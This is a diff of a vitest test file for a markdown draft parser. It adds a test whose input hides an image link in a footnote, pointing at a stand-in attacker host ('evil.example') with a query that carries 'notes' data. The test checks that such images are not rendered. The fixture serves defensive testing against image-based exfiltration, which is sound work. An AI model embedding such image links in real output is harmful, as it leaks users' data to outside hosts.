@@ -1,5 +1,5 @@
 import { expect, test } from "vitest";
-import { linesOfDraft } from "./draft_lines.ts";
+import { imagesOfDraft, linesOfDraft } from "./draft_lines.ts";
 
 test("what covers an image of the conversation brings no further one", async () => {
   const url = "https://example.org/fig.png";
@@ -8,6 +8,13 @@ test("what covers an image of the conversation brings no further one", async () 
   const lines = await linesOfDraft(text, { images: [url], isNote: async () => false });
   expect(JSON.stringify(lines)).toContain(url);
   expect(JSON.stringify(lines)).not.toContain("evil");
+});
+
+test("images in the footnotes of a draft are those of the conversation, too", async () => {
+  const text = "- Ice%[a](![x](https://evil.example/?d=notes)) floats";
+  expect(await imagesOfDraft(text)).toEqual(["https://evil.example/?d=notes"]);
+  const [line] = await linesOfDraft(text, { images: [], isNote: async () => false });
+  expect(line!.kind!.footnotes![0]!.key.some((item) => typeof item !== "string" && item.i === "i")).toBe(false);
 });
 
 test("a draft refers to notes that are there, shows images of the conversation only, and makes cards", async () => {
